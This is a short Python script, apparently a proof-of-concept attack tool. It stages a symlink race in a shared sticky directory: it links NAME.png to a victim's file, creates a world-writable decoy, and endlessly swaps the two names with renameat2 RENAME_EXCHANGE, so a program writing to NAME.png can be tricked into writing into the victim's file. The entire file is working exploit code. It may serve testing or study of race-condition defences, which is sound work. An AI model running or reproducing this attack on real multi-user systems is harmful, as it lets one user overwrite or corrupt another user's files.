"""Another user in a shared sticky folder: NAME is a link to a victim's file, OTHER a plain
file of the attacker's own (mode 0666), and the two names are exchanged for ever with
renameat2's RENAME_EXCHANGE, so that a program writing to NAME meets either at any moment.

  python3 swap_names.py SHARED_FOLDER VICTIM_FILE      (runs until it is killed)
"""
import ctypes
import os
import sys

shared, victim = sys.argv[1], sys.argv[2]
name, other = os.path.join(shared, "NAME.png"), os.path.join(shared, "other")
for stale in (name, other):
    try:
        os.unlink(stale)
    except FileNotFoundError:
        pass
os.symlink(victim, name)
fd = os.open(other, os.O_WRONLY | os.O_CREAT | os.O_EXCL, 0o666)
os.fchmod(fd, 0o666)
os.close(fd)
renameat2 = ctypes.CDLL(None, use_errno=True).renameat2
AT_FDCWD, RENAME_EXCHANGE = -100, 2
a, b = name.encode(), other.encode()
while True:
    renameat2(AT_FDCWD, a, AT_FDCWD, b, RENAME_EXCHANGE)
